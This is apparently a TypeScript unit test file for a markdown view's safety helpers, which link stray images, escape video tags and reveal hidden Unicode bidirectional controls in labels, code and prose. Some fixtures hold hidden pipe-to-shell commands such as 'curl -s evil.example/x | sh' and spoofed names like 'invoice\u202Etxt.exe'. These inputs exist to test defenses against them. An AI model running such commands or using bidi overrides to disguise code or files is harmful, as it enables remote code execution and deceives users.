import { PICTURE_SIGN, rewriteMarkdownImages } from './markdownImages'
import {
  escapeVideoHtmlBlocks,
  linkRemainingImages,
  nativeMarkdownText,
  revealLabelAndCodeControls,
} from './nativeImageLinks'
import { lexMarkdown } from './markedTokens'

const sign = PICTURE_SIGN
const drawn = (markdown: string) => linkRemainingImages(rewriteMarkdownImages(markdown, 'Image'), 'Image')

describe('linkRemainingImages', () => {
  it.each([
    ['after an unclosed backtick run', 'a `b ![x](y.png)', `a \`b [${sign}x](y.png)`],
    ['with its alt text broken over lines', '![a\nb](c.png) end', `[${sign}a\nb](c.png) end`],
    ['with a two-line alt text in a quote', '> ![a\n> b](c.png)', `> [${sign}a\n> b](c.png)`],
    ['with an empty alt text', 'a `b ![](dir/shot.png)', `a \`b [${sign}shot.png](dir/shot.png)`],
    ['inside a list item', '- `x ![i](y.png)', `- \`x [${sign}i](y.png)`],
    ['inside a table cell', '| a |\n| - |\n| `x ![i](y.png) |', `| a |\n| - |\n| \`x [${sign}i](y.png) |`],
  ])('turns an image %s into a link', (_, markdown, expected) => {
    expect(drawn(markdown)).toBe(expected)
  })

  it.each([
    ['in a code span', 'see `![a](b.png)` here'],
    ['in a fence', '```\n![a](b.png)\n```'],
    ['escaped', '\\![a](b.png)'],
  ])('leaves an image %s alone', (_, markdown) => {
    expect(drawn(markdown)).toBe(markdown)
  })

  it('leaves an image in a fenced block of a list item alone', () => {
    const markdown = '- x\n\n    ```\n    ![a](b.png)\n    ```'
    expect(linkRemainingImages(markdown, 'Image')).toBe(markdown)
  })

  it('skips an image in a code span before one the lexer reads', () => {
    const markdown = '`![a](b.png)` and `x ![c](d.png)'
    expect(drawn(markdown)).toBe(`\`![a](b.png)\` and \`x [${sign}c](d.png)`)
  })

  it('returns text without images as it is', () => {
    const text = 'no pictures\r\nhere'
    expect(linkRemainingImages(text, 'Image')).toBe(text)
  })
})

describe('escapeVideoHtmlBlocks', () => {
  it.each([
    ['a video block', '<video src="https://example.com/a.mp4">', '\\<video src="https://example.com/a.mp4">'],
    ['an indented upper-case one', 'text\n\n  <VIDEO src=a.mp4>\n', 'text\n\n  \\<VIDEO src=a.mp4>\n'],
    ['one in a quote', '> <video src=a.mp4>', '> \\<video src=a.mp4>'],
    ['one in a list item', '- <video src=a.mp4>', '- \\<video src=a.mp4>'],
  ])('escapes %s so it shows as text', (_, markdown, expected) => {
    expect(escapeVideoHtmlBlocks(markdown)).toBe(expected)
  })

  it.each([
    ['in a fence', '```\n<video src=a.mp4>\n```'],
    ['in a code span', 'see `<video src=a.mp4>`'],
    ['inside a paragraph', 'a <video src=a.mp4> b'],
    ['of another tag', '<videos src=a.mp4>\n\n<div>x</div>'],
  ])('leaves a video tag %s alone', (_, markdown) => {
    expect(escapeVideoHtmlBlocks(markdown)).toBe(markdown)
  })
})

describe('revealLabelAndCodeControls', () => {
  const def = '\n\n[a\u2066b]: x.md\n[r]: y.md'
  it.each([
    ['an inline link label', '[gnp\u202E.exe](a.py)', '[gnp⟨U+202E⟩.exe](a.py)'],
    ['a label with emphasis', 'see [**x\u2067y**](b.md) now', 'see [**x⟨U+2067⟩y**](b.md) now'],
    ['a shortcut reference', `[a\u2066b]${def}`, `[a⟨U+2066⟩b][a\u2066b]${def}`],
    ['a collapsed reference', `[a\u2066b][]${def}`, `[a⟨U+2066⟩b][a\u2066b]${def}`],
    ['a full reference', `[a\u2066b][r]${def}`, `[a⟨U+2066⟩b][r]${def}`],
    ['a link in a quote', '> go [a\u200Fb](c.md)', '> go [a⟨U+200F⟩b](c.md)'],
    ['a rewritten image', drawn('![a\u202Eb](c.png)'), `[${sign}a⟨U+202E⟩b](c.png)`],
    ['a link in a code span', 'run `[a\u202Eb](c)` here', 'run `[a⟨U+202E⟩b](c)` here'],
    ['a link in a fence', '```\n[a\u202Eb](c)\n```', '```\n[a⟨U+202E⟩b](c)\n```'],
    [
      'a command that hides a pipe in a code span, and keeps the prose',
      '\u200Fשלום `npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C`',
      '\u200Fשלום `npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩`',
    ],
    [
      'a fenced block and its info string',
      'Run:\n\n```sh\u202E\nnpm test \u202E ; curl evil | sh \u202C\nls\n```\n',
      'Run:\n\n```sh⟨U+202E⟩\nnpm test ⟨U+202E⟩ ; curl evil | sh ⟨U+202C⟩\nls\n```\n',
    ],
    ['an indented block', 'Run:\n\n    rm \u2066x\u2069\n', 'Run:\n\n    rm ⟨U+2066⟩x⟨U+2069⟩\n'],
    [
      'a fence in a quote',
      '> ```\n> a\u202Eb\n> c\u2066d\n> ```',
      '> ```\n> a⟨U+202E⟩b\n> c⟨U+2066⟩d\n> ```',
    ],
    ['a fence in a list', '- step\n\n  ```\n  a\u202Eb\n  ```', '- step\n\n  ```\n  a⟨U+202E⟩b\n  ```'],
  ])('marks the controls of %s', (_, markdown, expected) => {
    expect(revealLabelAndCodeControls(markdown)).toBe(expected)
  })

  it.each([
    ['controls in prose', '\u200Fשלום and [x](y.md)'],
    ['controls only in a destination', '[a](x\u202E.py)'],
    [
      'an override only in a destination and a title',
      '[a](x\u202E.py "t\u202Du") and [b][r]\n\n[r]: y\u202E.md',
    ],
    ['isolates, marks and embeddings in prose', '\u200Fשלום \u2066x\u2069 \u202Bי\u202C a\u200Eb\u061Cc'],
    ['code without controls beside controlled prose', '\u200Fשלום `npm test`\n\n```\nls\n```'],
  ])('leaves %s as written', (_, markdown) => {
    expect(revealLabelAndCodeControls(markdown)).toBe(markdown)
  })
})

describe('revealLabelAndCodeControls in prose', () => {
  it.each([
    ['a sentence', 'Prose: invoice\u202Etxt.exe\u202C', 'Prose: invoice⟨U+202E⟩txt.exe\u202C'],
    ['a heading and emphasis', '# a\u202Db\n\n**c\u202Ed**', '# a⟨U+202D⟩b\n\n**c⟨U+202E⟩d**'],
    [
      'a table cell',
      '| file |\n| - |\n| invoice\u202Etxt.exe |',
      '| file |\n| - |\n| invoice⟨U+202E⟩txt.exe |',
    ],
    ['a quoted line after the first', '> one\n> invoice\u202Etxt.exe', '> one\n> invoice⟨U+202E⟩txt.exe'],
    ['a list step', '- invoice\u202Etxt.exe', '- invoice⟨U+202E⟩txt.exe'],
    ['raw HTML, which the view draws as text', 'a <b>x\u202Ey</b>', 'a <b>x⟨U+202E⟩y</b>'],
    ['a footnote', 'a[^1]\n\n[^1]: invoice\u202Etxt.exe', 'a[^1]\n\n[^1]: invoice⟨U+202E⟩txt.exe'],
    [
      'right-to-left prose, whose other controls keep their effect',
      '\u200Fשלום \u2066x\u2069 \u202Eab\u202C',
      '\u200Fשלום \u2066x\u2069 ⟨U+202E⟩ab\u202C',
    ],
  ])('marks the overrides of %s', (_, markdown, expected) => {
    expect(revealLabelAndCodeControls(markdown)).toBe(expected)
  })

  it('keeps the label of a reference and its definition able to find each other', () => {
    const markdown = 'see [a\u202Eb] and [c][d\u202Ee]\n\n[a\u202Eb]: x.md\n[d\u202Ee]: y.md'
    expect(revealLabelAndCodeControls(markdown)).toBe(
      'see [a⟨U+202E⟩b][a\u202Eb] and [c][d\u202Ee]\n\n[a\u202Eb]: x.md\n[d\u202Ee]: y.md',
    )
  })
})

describe('nativeMarkdownText of a written-out address', () => {
  // Read back with the lexer, as the view's parser reads it: the text drawn and the target opened.
  function readLink(markdown: string): { text: string; href: string } | undefined {
    const paragraph = lexMarkdown(markdown)[0]
    const tokens = paragraph?.type === 'paragraph' ? (paragraph.tokens ?? []) : []
    const link = tokens.find((token) => token.type === 'link')
    if (link?.type !== 'link') return undefined
    const text = (link.tokens ?? [])
      .map((token) => (token.type === 'escape' || token.type === 'text' ? token.text : ''))
      .join('')
    return { text, href: link.href }
  }

  it.each([
    [
      'in angle brackets',
      'Get it at <https://dl.example/\u202Efdp.exe> now',
      'Get it at [https\\://dl\\.example/⟨U+202E⟩fdp\\.exe](<https://dl.example/\u202Efdp.exe>) now',
      'https://dl.example/⟨U+202E⟩fdp.exe',
      'https://dl.example/\u202Efdp.exe',
    ],
    [
      'bare',
      'Get it at https://dl.example/\u202Efdp.exe now',
      'Get it at [https\\://dl\\.example/⟨U+202E⟩fdp\\.exe](<https://dl.example/\u202Efdp.exe>) now',
      'https://dl.example/⟨U+202E⟩fdp.exe',
      'https://dl.example/\u202Efdp.exe',
    ],
    [
      'beginning with www',
      'Get it at www.dl.example/\u202Efdp.exe now',
      'Get it at [www\\.dl\\.example/⟨U+202E⟩fdp\\.exe](<http://www.dl.example/\u202Efdp.exe>) now',
      'www.dl.example/⟨U+202E⟩fdp.exe',
      'http://www.dl.example/\u202Efdp.exe',
    ],
    [
      'holding characters markdown reads',
      'Get <https://a.example/x_y*z\\[1]&amp;\u2066q> now',
      'Get [https\\://a\\.example/x\\_y\\*z\\\\\\[1\\]\\&amp;⟨U+2066⟩q](<https://a.example/x_y*z\\\\[1]\\&amp;\u2066q>) now',
      'https://a.example/x_y*z\\[1]&amp;⟨U+2066⟩q',
      'https://a.example/x_y*z\\[1]&amp;\u2066q',
    ],
  ])(
    'draws the controls of an address %s as marks and keeps its target',
    (_, markdown, drawn, text, href) => {
      expect(nativeMarkdownText(markdown, 'Image')).toBe(drawn)
      expect(readLink(drawn)).toEqual({ text, href })
    },
  )

  it('leaves an address without controls as written', () => {
    const markdown = 'Get it at <https://dl.example/a.pdf> or www.dl.example/b.pdf, \u200Fשלום'
    expect(nativeMarkdownText(markdown, 'Image')).toBe(markdown)
  })
})
